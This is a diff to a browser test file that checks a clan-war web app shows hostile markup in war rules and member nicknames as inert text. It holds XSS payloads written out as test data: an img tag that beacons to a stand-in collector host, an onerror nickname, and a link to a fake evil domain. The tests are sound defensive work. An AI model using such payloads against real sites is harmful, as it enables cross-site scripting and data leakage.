@@ -25,6 +25,7 @@ const VECTORS: [string, string][] = [
   ['remote image', '<img class="v-remote" src="https://collector.evil.test/p.gif?u=leader">'],
 ];
 const HOSTILE = VECTORS.map(([, markup]) => markup).join('\n');
+const LINK_NICK = '<a href=https://e.vil>Tap here</a>';
 
 let session: Session;
 let clan: FixtureClan;
@@ -39,13 +40,18 @@ beforeAll(async () => {
     'xss.json',
   );
   await publishContent(session.server.app.db, session.server.app.dialect, content, { prune: true });
-  clan = await makeClan(session.server, [1, 5]);
+  clan = await makeClan(session.server, [1, 5, 5]);
   // A leader's war rules, and a member whose nickname is markup (plain text must stay text).
   await warClient(session.server).start(clan.members[0].token, { rules: HOSTILE, rulestop: 1 });
   await session.server.app.db
     .updateTable('users')
     .set({ cocname: `<img src=x onerror="${run('nickname')}">Mallory` })
     .where('id', '=', clan.members[1].id)
+    .execute();
+  await session.server.app.db
+    .updateTable('users')
+    .set({ cocname: LINK_NICK })
+    .where('id', '=', clan.members[2].id)
     .execute();
 });
 afterAll(() => session.close());
@@ -126,5 +132,18 @@ describe('hostile markup in a real browser', () => {
     await page.getByText('Mallory', { exact: false }).first().waitFor();
     expect(await page.getByText('<img src=x', { exact: false }).count()).toBeGreaterThan(0);
     expect(await page.evaluate(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([]);
+  });
+
+  it("shows a nickname of markup as text in the panel's message of a reservation for that member", async () => {
+    const { page, outside } = await trappedPage(clan.members[0].token);
+    await openApp(page, session.server, '/app/war');
+    await page.locator('.enemy-card[data-nr="5"]').click();
+    const panel = page.locator('ion-modal.enemy-panel-modal');
+    await panel.getByText('Enemy Nr. 5').first().waitFor();
+    await panel.locator('.panel-reserve-for select').selectOption({ label: LINK_NICK });
+    await panel.locator('.panel-reserve-for-button').click();
+    await panel.locator('.panel-message', { hasText: `Enemy Nr. 5 reserved for ${LINK_NICK}` }).waitFor();
+    expect(await panel.locator('.panel-message a').count()).toBe(0);
+    expect(outside.filter((url) => url.includes('e.vil'))).toEqual([]);
   });
 });
